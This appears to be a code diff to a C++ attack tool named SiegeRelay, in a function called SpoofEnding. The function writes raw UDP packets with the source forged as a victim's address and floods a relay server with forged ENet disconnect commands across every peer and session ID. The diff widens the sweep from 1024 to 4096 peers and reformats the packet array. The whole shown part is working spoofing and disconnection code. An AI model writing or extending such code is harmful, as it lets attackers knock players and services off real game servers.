@@ -1,6 +1,5 @@
 #include "SiegeRelay.h"
 
-#include <arpa/inet.h>
 #include <chrono>
 #include <map>
 #include <memory>
@@ -8,6 +7,7 @@
 #include <set>
 #include <thread>
 
+#include <arpa/inet.h>
 #include <fmt/core.h>
 #include <netinet/ip.h>
 #include <netinet/udp.h>
@@ -207,7 +207,8 @@ void SpoofEnding(int raw, const sockaddr_in& victim, const sockaddr_in& relay, D
         udphdr udp;
         std::array<std::uint8_t, 10> command;
     };
-    constexpr int kPeers = 1024;
+    /// All that ENet numbers.
+    constexpr int kPeers = 4096;
     constexpr int kSessions = 4;
     constexpr std::uint8_t kDisconnect = 4;
     for (int peer = 0; peer < kPeers; ++peer) {
@@ -224,8 +225,16 @@ void SpoofEnding(int raw, const sockaddr_in& victim, const sockaddr_in& relay, D
             datagram.udp.dest = relay.sin_port;
             datagram.udp.len = htons(sizeof(udphdr) + datagram.command.size());
             const auto header = static_cast<std::uint16_t>(peer | session << 12);
-            datagram.command = {static_cast<std::uint8_t>(header >> 8), static_cast<std::uint8_t>(header), kDisconnect,
-                                0xFF, 0, 0, 0, 0, 0, static_cast<std::uint8_t>(cause)};
+            datagram.command = {static_cast<std::uint8_t>(header >> 8),
+                                static_cast<std::uint8_t>(header),
+                                kDisconnect,
+                                0xFF,
+                                0,
+                                0,
+                                0,
+                                0,
+                                0,
+                                static_cast<std::uint8_t>(cause)};
             sendto(raw, &datagram, sizeof(datagram), 0, reinterpret_cast<const sockaddr*>(&relay), sizeof(relay));
         }
     }
